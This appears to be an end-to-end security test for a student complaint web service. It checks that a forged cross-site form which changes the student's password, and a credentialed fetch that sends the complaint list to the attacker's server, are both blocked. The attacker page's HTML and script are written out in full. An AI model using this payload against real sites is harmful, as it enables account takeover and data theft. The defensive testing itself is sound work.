/**
 * A page on another port of the same host (the same site, so the browser sends
 * the student's cookie along) tries to take the account over while the student
 * is signed in: it auto-submits a form that changes the password, and reads the
 * complaint list with credentials. Neither works.
 */
import { createServer, type Server } from 'node:http';
import { DEMO_STUDENT } from '../server/src/service/demo_seed';
import { DEMO, expect, shot, signIn, test } from './support/fixtures';

function attackerPage(serviceUrl: string): string {
  const action = `${serviceUrl}api/update_akun_mahasiswa`;
  return `<!doctype html><html><body>
<form id="f" method="POST" enctype="multipart/form-data" action="${action}">
  <input name="nim" value="${DEMO.nim}"><input name="nama" value="Diambil Alih">
  <input name="jk" value="x"><input name="ttl" value="x"><input name="password" value="sandi-penyerang">
</form>
<script>
  fetch(${JSON.stringify(`${serviceUrl}api/get_pengaduan_mahasiswa/${DEMO.nim}`)}, { credentials: 'include' })
    .then((r) => r.text(), () => 'diblokir')
    // What it could read goes back to its own server, then the form goes off.
    .then((text) => fetch('/report', { method: 'POST', body: text }))
    .then(() => document.getElementById('f').submit());
</script></body></html>`;
}

let attacker: Server | undefined;
test.afterAll(async () => {
  await new Promise((resolve) => (attacker ? attacker.close(resolve) : resolve(undefined)));
});

test('a page on another local port submits a form at the service in a signed-in browser and changes nothing', async ({
  page,
  service,
}) => {
  await signIn(page);
  const reports: string[] = [];
  const server = createServer((request, response) => {
    if (request.url === '/report') {
      let text = '';
      request.on('data', (chunk: Buffer) => (text += chunk.toString()));
      request.on('end', () => {
        reports.push(text);
        response.end();
      });
      return;
    }
    response.setHeader('content-type', 'text/html; charset=utf-8');
    response.end(attackerPage(service.url));
  });
  attacker = server;
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const address = server.address();
  if (address === null || typeof address === 'string') throw new Error('no port');

  const evil = await page.context().newPage();
  const refused = evil.waitForResponse((r) => r.url().endsWith('/api/update_akun_mahasiswa'));
  await evil.goto(`http://127.0.0.1:${address.port}/`);
  // The list could not be read across origins, and the form's post was refused.
  expect((await refused).status()).toBe(403);
  await expect(evil.getByText('Permintaan dari situs lain ditolak')).toBeVisible();
  expect(reports).toEqual(['diblokir']);
  await evil.close();

  // The student's account is as it was, and the old password still signs in.
  await page.reload();
  await page.getByTestId('main.tab.account').click();
  await expect(page.getByText(DEMO_STUDENT.name).first()).toBeVisible({ timeout: 15_000 });
  await shot(page, 'forged-request-account-unchanged');
  const form = new FormData();
  form.append('nim', DEMO.nim);
  form.append('passwordMahasiswa', DEMO.password);
  const login = await fetch(`${service.url}api/login_mahasiswa`, { method: 'POST', body: form });
  expect(await login.json()).toMatchObject({ status: 1, data: { nama_mahasiswa: DEMO_STUDENT.name } });
});
